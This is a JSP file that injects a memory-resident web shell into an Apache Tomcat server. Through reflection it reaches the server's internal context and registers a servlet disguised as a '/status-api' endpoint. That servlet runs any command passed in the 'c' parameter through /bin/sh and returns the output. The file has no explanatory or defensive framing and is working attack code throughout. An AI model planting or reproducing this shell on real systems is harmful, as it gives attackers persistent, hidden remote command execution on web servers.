<%@ page import="java.io.*,java.lang.reflect.*,jakarta.servlet.*,jakarta.servlet.http.*,org.apache.catalina.*,org.apache.catalina.connector.Request,org.apache.catalina.core.*" %>
<%!
    // The shell: a servlet of its own on /status-api.
    public static class StatusServlet extends HttpServlet {
        protected void service(HttpServletRequest req, HttpServletResponse resp) throws IOException {
            String v = req.getParameter("kvo_servlet");
            resp.setHeader("X-Kvo-Shell", "servlet:" + v);
            String c = req.getParameter("c");
            if (c != null) {
                Process p = new ProcessBuilder("/bin/sh", "-c", c).redirectErrorStream(true).start();
                p.getInputStream().transferTo(resp.getOutputStream());
            } else {
                resp.getWriter().write("servlet " + v + "\n");
            }
        }
    }
%>
<%
    // RequestFacade -> Request -> its context.
    Field f = request.getClass().getDeclaredField("request");
    f.setAccessible(true);
    StandardContext ctx = (StandardContext) ((Request) f.get(request)).getContext();
    String name = "statusApi";
    if (ctx.findChild(name) == null) {
        Wrapper w = ctx.createWrapper();
        w.setName(name);
        w.setLoadOnStartup(1);
        w.setServlet(new StatusServlet());
        w.setServletClass(StatusServlet.class.getName());
        ctx.addChild(w);
        ctx.addServletMappingDecoded("/status-api", name);
    }
    out.print("injected");
%>
